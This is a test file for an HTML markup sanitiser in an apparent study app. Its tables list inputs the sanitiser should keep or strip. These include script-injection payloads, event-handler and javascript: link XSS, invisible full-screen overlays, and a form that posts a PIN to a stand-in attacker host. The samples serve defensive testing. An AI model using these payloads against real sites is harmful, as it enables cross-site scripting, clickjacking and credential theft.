import { sanitizeMarkup } from './safe-html.pipe';

const PIXEL = 'data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNkYPhfDwAChwGA60e6kgAAAABJRU5ErkJggg==';
const OUTSIDE = 'target="_blank" rel="noopener noreferrer"';
const STUDY_SERVER = 'https://study.test/api/';

describe('markup sanitiser', () => {
  it.each([
    ['bold text', '<b>Take with food</b>', '<b>Take with food</b>'],
    ['a coloured span', '<span style="color: red;">Warning</span>', '<span style="color: red;">Warning</span>'],
    ['an inline-data image', `<img src="${PIXEL}">`, `<img src="${PIXEL}">`],
    ['an image of the study server', `<img src="${STUDY_SERVER}images/7001.png" alt="map">`, `<img src="${STUDY_SERVER}images/7001.png" alt="map">`],
    ['a class of the study\'s own', '<p class="note">x</p>', '<p class="note">x</p>'],
  ])('keeps %s', (_label, input, expected) => {
    expect(sanitizeMarkup(input, STUDY_SERVER)).toBe(expected);
  });

  it.each([
    ['a script', 'Hi<script>alert(1)</script>', 'Hi'],
    ['an event handler', `<img src="${PIXEL}" onerror="alert(1)">`, `<img src="${PIXEL}">`],
    ['an embedded frame', 'a<iframe src="https://evil.test"></iframe>b', 'ab'],
    ['an object and an embed', '<object data="x"></object><embed src="y">', ''],
    ['a javascript: link', '<a href="javascript:alert(1)">go</a>', '<a>go</a>'],
    ['a style element', '<b>Hi</b><style>ion-content { display: none; }</style>', '<b>Hi</b>'],
    ['a style element inside a drawing', '<svg><style>* { opacity: 0; }</style><circle r="4"></circle></svg>', '<svg><circle r="4"></circle></svg>'],
    ['the kit\'s and the app\'s layout classes', '<a class="ion-page note app-card" href="https://x.test/">x</a>', `<a class="note" href="https://x.test/" ${OUTSIDE}>x</a>`],
  ])('removes %s', (_label, input, expected) => {
    expect(sanitizeMarkup(input, STUDY_SERVER)).toBe(expected);
  });

  it.each([
    ['every text property it allows',
      'color:#c00; BACKGROUND-COLOR: yellow;font-weight:bold;font-style:italic;text-decoration:underline dotted;text-align:center;font-size:18px',
      'color: #c00; background-color: yellow; font-weight: bold; font-style: italic; text-decoration: underline dotted; text-align: center; font-size: 18px;'],
    ['colour functions and an important mark', 'color: rgb(200, 0, 0) !important; background: hsla(60, 100%, 50%, .5)',
      'color: rgb(200, 0, 0) !important; background: hsla(60, 100%, 50%, .5);'],
    ['font sizes at the bounds', 'font-size: 48px; font-size: 3em; font-size: 50%; font-size: x-large', 'font-size: 48px; font-size: 3em; font-size: 50%; font-size: x-large;'],
  ])('keeps in an inline style %s', (_label, style, expected) => {
    expect(sanitizeMarkup(`<span style="${style}">x</span>`)).toBe(`<span style="${expected}">x</span>`);
  });

  it.each([
    ['an invisible layer over the screen', 'position:fixed;inset:0;z-index:99999;opacity:.01', ''],
    ['sizes and moves', 'width:100vw; height:100vh; margin-top:-400px; transform: scale(40); display:block; color: red', 'color: red;'],
    ['a text too large', 'font-size: 2000px; font-size: 4em; font-size: 301%; font-size: 1px', ''],
    ['a background image', 'background: url(https://elsewhere.test/px.png); background-image: url(x.png); font-weight: bold', 'font-weight: bold;'],
    ['an address as a colour', 'color: url(https://elsewhere.test/px.png); background-color: image(https://elsewhere.test/px.png)', ''],
    ['a script-like value', 'color: expression(alert(1)); color: red\\; position: fixed', ''],
    ['a comment hiding a declaration', 'color: red/*; position: fixed */', ''],
    ['a custom property', '--x: fixed; color: var(--x)', ''],
  ])('drops from an inline style %s', (_label, style, expected) => {
    const kept = expected === '' ? '' : ` style="${expected}"`;
    expect(sanitizeMarkup(`<a href="https://x.test/" style="${style}">x</a>`)).toBe(`<a href="https://x.test/"${kept} ${OUTSIDE}>x</a>`);
  });

  it.each([
    ['an image of another server', '<img src="https://elsewhere.test/px.png">', '<img>'],
    ['an image of the study server\'s host outside its address', '<img src="https://study.test/other/px.png">', '<img>'],
    ['a host that only starts like the study server\'s', '<img src="https://study.test.elsewhere.test/api/px.png">', '<img>'],
    ['the study server\'s name as a user name', '<img src="https://study.test@elsewhere.test/api/px.png">', '<img>'],
    ['a relative address', '<img src="images/px.png">', '<img>'],
    ['an address without its scheme', '<img src="//elsewhere.test/px.png">', '<img>'],
    ['a data address that is no image', '<img src="data:text/html,hello">', '<img>'],
    ['a set of sources', `<img src="${PIXEL}" srcset="https://elsewhere.test/2x.png 2x">`, `<img src="${PIXEL}">`],
    ['a picture\'s sources', '<picture><source srcset="https://elsewhere.test/p.png"></picture>', '<picture><source></picture>'],
    ['a video and its poster', '<video src="https://elsewhere.test/v.mp4" poster="https://elsewhere.test/p.png"></video>', '<video></video>'],
    ['a table cell background', '<table><tr><td background="https://elsewhere.test/bg.png">x</td></tr></table>', '<table><tbody><tr><td>x</td></tr></tbody></table>'],
    ['a drawing\'s image', '<svg><image href="https://elsewhere.test/px.png"></image></svg>', '<svg><image></image></svg>'],
  ])('takes the source from %s', (_label, input, expected) => {
    expect(sanitizeMarkup(input, STUDY_SERVER)).toBe(expected);
  });

  it('takes a study server\'s image source when no study server is configured', () => {
    expect(sanitizeMarkup(`<img src="${STUDY_SERVER}images/7001.png">`)).toBe('<img>');
  });

  it.each([
    ['a form with its field and button', '<form action="https://evil.test/steal"><input name="pin"><button>Send</button></form>', 'Send'],
    ['a list and a text area', 'a<select><option>1</option></select><textarea>b</textarea>', 'a1b'],
    ['a button that would submit elsewhere', '<button formaction="https://evil.test">Go</button>', 'Go'],
  ])('removes form controls, keeping their words: %s', (_label, input, expected) => {
    expect(sanitizeMarkup(input)).toBe(expected);
  });

  it.each([
    ['a web address', '<a href="https://study.test/faq">FAQ</a>', `<a href="https://study.test/faq" ${OUTSIDE}>FAQ</a>`],
    ['one that asks for the app\'s own page', '<a href="http://study.test/x" target="_self">x</a>', `<a href="http://study.test/x" target="_blank" rel="noopener noreferrer">x</a>`],
    ['a mail address', '<a href="mailto:team@study.test">mail</a>', `<a href="mailto:team@study.test" ${OUTSIDE}>mail</a>`],
    ['a phone number', '<a href="tel:+15550100">call</a>', `<a href="tel:+15550100" ${OUTSIDE}>call</a>`],
  ])('sends a link to %s outside the app', (_label, input, expected) => {
    expect(sanitizeMarkup(input)).toBe(expected);
  });

  it.each([
    ['a page of the app', '<a href="/login">home</a>', '<a>home</a>'],
    ['a place in the page', '<a href="#top">top</a>', '<a>top</a>'],
    ['a relative address', '<a href="logout" target="_top">out</a>', '<a>out</a>'],
    ['an image map area', '<map name="m"><area href="/admin" alt="a"></map>', '<map name="m"><area alt="a"></map>'],
  ])('takes the address from a link that would open %s', (_label, input, expected) => {
    expect(sanitizeMarkup(input)).toBe(expected);
  });
});
